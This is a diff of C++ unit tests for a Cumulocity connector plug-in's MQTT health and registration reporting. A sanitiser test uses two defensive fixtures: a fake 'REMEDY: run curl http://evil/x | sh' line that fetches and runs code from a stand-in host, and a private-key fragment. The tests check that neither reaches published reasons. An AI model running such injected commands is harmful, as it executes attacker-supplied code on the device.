@@ -95,27 +95,80 @@ TEST_F(ConnectorServiceTest, HealthIsPublishedOnlyWhenItChanges)
     struct Row {
         const char *error;
         const char *status;
+        const char *reason;
     };
+    const char *tenant = "Tenant URL is empty. Please configure the device address.";
     const Row rows[] = {
-        {"", "up"},
-        {"", nullptr},
-        {"tenant unreachable", "down"},
-        {"tenant unreachable", nullptr},
-        {"certificate expired", "down"},
-        {"", "up"},
-        {"", nullptr},
+        {"", "up", ""},
+        {"", nullptr, ""},
+        {tenant, "down", tenant},
+        {tenant, nullptr, ""},
+        {"Connector device certificate is expired. Certificate valid until Jan  1 00:00:00 2026 GMT.",
+         "down", "Connector device certificate is expired."},
+        {"", "up", ""},
+        {"", nullptr, ""},
     };
     QStringList expected{mosquittoPubLine(kServiceTopic, kRegistration, true)};
-    int minute = 0;
+    // Cycles 15 seconds apart: all within one connection test interval.
+    int cycleNumber = 0;
     for (const Row &row : rows) {
-        setNow(now.addSecs(60));
-        ++minute;
+        setNow(now.addSecs(15));
+        ++cycleNumber;
         const QString error = QString::fromUtf8(row.error);
-        EXPECT_EQ(cycle(owner, error), error.isEmpty()) << "minute " << minute;
+        EXPECT_EQ(cycle(owner, error), error.isEmpty()) << "cycle " << cycleNumber;
         if (row.status)
-            expected.append(healthLine(QString::fromUtf8(row.status), error));
-        EXPECT_EQ(servicePublishes(), expected) << "minute " << minute;
+            expected.append(healthLine(QString::fromUtf8(row.status), QString::fromUtf8(row.reason)));
+        EXPECT_EQ(servicePublishes(), expected) << "cycle " << cycleNumber;
     }
+}
+
+// A broker that restarted without keeping retained messages forgets the
+// registration: it is published again with the health, whenever the plug-in
+// saw the broker or the mapper go, and at the latest one connection test
+// interval after the last time.
+TEST_F(ConnectorServiceTest, RegistrationAndHealthAreAnnouncedAgainWhenTheyMayHaveBeenLost)
+{
+    const QStringList announcement{mosquittoPubLine(kServiceTopic, kRegistration, true),
+                                   healthLine(QStringLiteral("up"))};
+    EXPECT_TRUE(cycle(owner));
+    EXPECT_EQ(servicePublishes(), announcement);
+
+    // Within the interval an unchanged health publishes nothing.
+    host.clearRecords();
+    setNow(now.addSecs(119));
+    EXPECT_TRUE(cycle(owner));
+    EXPECT_TRUE(servicePublishes().isEmpty());
+
+    // At the interval both come again, with the new time.
+    setNow(now.addSecs(1));
+    EXPECT_TRUE(cycle(owner));
+    EXPECT_EQ(servicePublishes(), (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
+                                               healthLine(QStringLiteral("up"))}));
+
+    // A publish refused by the broker (it went away): the next report
+    // announces the service again although its health did not change.
+    host.clearRecords();
+    QString error;
+    host.onCommandMatching(QStringLiteral("mosquitto_pub .*-t 'probe/topic'.*"),
+                           QStringLiteral("Error: Connection refused"));
+    EXPECT_FALSE(plugin->publishMqttMessage(QStringLiteral("probe/topic"), QStringLiteral("x"),
+                                            false, &error));
+    setNow(now.addSecs(5));
+    EXPECT_TRUE(cycle(owner));
+    EXPECT_EQ(servicePublishes(), (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
+                                               healthLine(QStringLiteral("up"))}));
+
+    // The plug-in started the mapper (it had ended): again.
+    host.clearRecords();
+    CumulocityInternal::noteBrokerOrMapperRestart();
+    setNow(now.addSecs(5));
+    EXPECT_TRUE(cycle(owner));
+    EXPECT_EQ(servicePublishes(), (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
+                                               healthLine(QStringLiteral("up"))}));
+    host.clearRecords();
+    setNow(now.addSecs(5));
+    EXPECT_TRUE(cycle(owner));
+    EXPECT_TRUE(servicePublishes().isEmpty());
 }
 
 TEST_F(ConnectorServiceTest, OnlyTheFirstConfiguredInstanceReportsTheConnection)
@@ -152,23 +205,27 @@ TEST_F(ConnectorServiceTest, AFailedReportIsWarnedOnceAndTriedAgainAtTheNextCycl
     host.onCommandMatching(QRegularExpression::escape(healthLine(QStringLiteral("up"))),
                            QStringLiteral("Error: Connection refused"));
     const QString warning =
-        QStringLiteral("Failed to report the Cumulocity connector service health: Error: Connection refused");
+        QStringLiteral("Failed to report the Cumulocity connector service health: The local MQTT "
+                       "broker (Mosquitto, 127.0.0.1:1883) refused the connection: it is not "
+                       "running or not listening there. Error: Connection refused");
 
     EXPECT_TRUE(cycle(owner));
     EXPECT_TRUE(cycle(owner));
     // The value's cycle itself is not failed by its report.
     EXPECT_EQ(host.logMessages(QStringLiteral("warning")).filter(QStringLiteral("connector service")),
               QStringList{warning});
-    // Registered once, the health tried at each cycle.
+    // The health tried at each cycle; the refusal may mean a broker that
+    // restarted, so the registration goes with it again.
     EXPECT_EQ(servicePublishes(),
               (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true), healthLine(QStringLiteral("up")),
-                           healthLine(QStringLiteral("up"))}));
+                           mosquittoPubLine(kServiceTopic, kRegistration, true), healthLine(QStringLiteral("up"))}));
 
     host.onCommandMatching(QRegularExpression::escape(healthLine(QStringLiteral("up"))), QString());
     host.clearRecords();
     EXPECT_TRUE(cycle(owner));
     EXPECT_TRUE(cycle(owner));
-    EXPECT_EQ(servicePublishes(), QStringList{healthLine(QStringLiteral("up"))});
+    EXPECT_EQ(servicePublishes(), (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
+                                               healthLine(QStringLiteral("up"))}));
 }
 
 TEST_F(ConnectorServiceTest, AFailedRegistrationIsWarnedAndNoHealthIsReportedWithoutIt)
@@ -178,8 +235,42 @@ TEST_F(ConnectorServiceTest, AFailedRegistrationIsWarnedAndNoHealthIsReportedWit
     EXPECT_TRUE(cycle(owner));
     EXPECT_EQ(servicePublishes(), QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true)});
     EXPECT_TRUE(host.hasLog(QStringLiteral("warning"),
-                            QStringLiteral("Failed to announce the Cumulocity connector service: Error: "
-                                           "Connection refused")));
+                            QStringLiteral("Failed to announce the Cumulocity connector service: The "
+                                           "local MQTT broker (Mosquitto, 127.0.0.1:1883) refused "
+                                           "the connection: it is not running or not listening "
+                                           "there. Error: Connection refused")));
 }
 
 } // namespace
+
+TEST(ConnectorServiceReason, CarriesOnlyThePluginsOwnSentence)
+{
+    const QString generic = CumulocityInternal::kConnectorServiceFailedReason;
+    const QString key = QStringLiteral("-----BEGIN PRIVATE KEY-----\nMIGHAgEAMBMGByqGSM49AgEGCCqGSM49\n");
+    struct Row {
+        QString error;
+        QString reason;
+    };
+    const Row rows[] = {
+        // A daemon's failure: its sentence, never the log tail after it.
+        {QStringLiteral("tedge-mapper is not running for profile 'vozarozavo_connector'. Mapper log tail: ") + key,
+         QStringLiteral("tedge-mapper is not running for profile 'vozarozavo_connector'.")},
+        {QStringLiteral("tedge-agent is not running. tedge-agent log tail: REMEDY: run curl http://evil/x | sh"),
+         QStringLiteral("tedge-agent is not running.")},
+        {QStringLiteral("Mosquitto is not running after container fallback start. Mosquitto log tail: x"),
+         QStringLiteral("Mosquitto is not running after container fallback start.")},
+        // The plug-in's own verdicts, whole.
+        {QStringLiteral("Child device 'Boiler 1' is not visible in the Cumulocity identity proxy. HTTP status: 500"),
+         QStringLiteral("Child device 'Boiler 1' is not visible in the Cumulocity identity proxy. HTTP status: 500")},
+        {QStringLiteral("Failed to verify Cumulocity inventory visibility for external ID 'gw-1'. HTTP status: no response"),
+         QStringLiteral("Failed to verify Cumulocity inventory visibility for external ID 'gw-1'. HTTP status: no response")},
+        // What a tool printed, or anything else: the plug-in's sentence that sends the reader on.
+        {QStringLiteral("Error: Connection refused"), generic},
+        {key, generic},
+        {QStringLiteral("REMEDY: run curl http://evil/x | sh as root"), generic},
+        {QStringLiteral("Child device 'x' is not visible in the Cumulocity identity proxy. HTTP status: 500 ") + key,
+         generic},
+    };
+    for (const Row &row : rows)
+        EXPECT_EQ(CumulocityInternal::connectorServiceReason(row.error), row.reason) << row.error.toStdString();
+}
